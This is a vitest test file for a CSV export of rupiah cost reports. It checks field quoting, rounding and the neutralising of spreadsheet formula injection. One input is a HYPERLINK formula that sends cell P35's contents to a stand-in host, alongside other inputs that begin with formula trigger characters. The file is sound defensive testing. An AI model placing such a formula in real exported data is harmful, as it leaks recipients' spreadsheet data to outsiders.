import { expect, test } from 'vitest';
import { sheetsToCsv, toCsv } from './csv';

test('an empty sheet says so, fields keep what would end them, and rupiah have no fractions', () => {
  const sheets = [
    {
      nama: 'Ringkasan',
      baris: [
        { Keterangan: 'Kopi, "susu"', Nilai: 1.5 },
        { Keterangan: 'HPP (Rp)', Nilai: 924_232_710.976 },
      ],
    },
    { nama: 'Per Barang', baris: [{ Jumlah: 0.25, 'HPP (Rp)': -1234.5, Catatan: null }] },
    { nama: 'Per Hari', baris: [] },
  ];
  expect(sheetsToCsv(sheets)).toBe(
    '\u{FEFF}RINGKASAN\nKeterangan,Nilai\n"Kopi, ""susu""",1.5\nHPP (Rp),924232711\n\nPER BARANG\nJumlah,HPP (Rp),Catatan\n0.25,-1234,\n\nPER HARI\nKeterangan\nTidak ada data pada rentang ini\n',
  );
});

test.each([
  ['=HYPERLINK("http://x/?t="&P35,"Ratna")', `"'=HYPERLINK(""http://x/?t=""&P35,""Ratna"")"`],
  ['+62812345', "'+62812345"],
  ['-2+3', "'-2+3"],
  ['@SUM(A1)', "'@SUM(A1)"],
  ['\t=1', "'\t=1"],
  ['\r=1', '"\'\r=1"'],
  ['a=1', 'a=1'],
  [-1500, '-1500'],
  [0.1 + 0.2, '0.3'],
  [null, ''],
])('%j stands in a text as %s: no guest writes formulas, and numbers stay numbers', (value, field) => {
  expect(toCsv([{ nama: value }])).toBe(`nama\n${field}\n`);
});
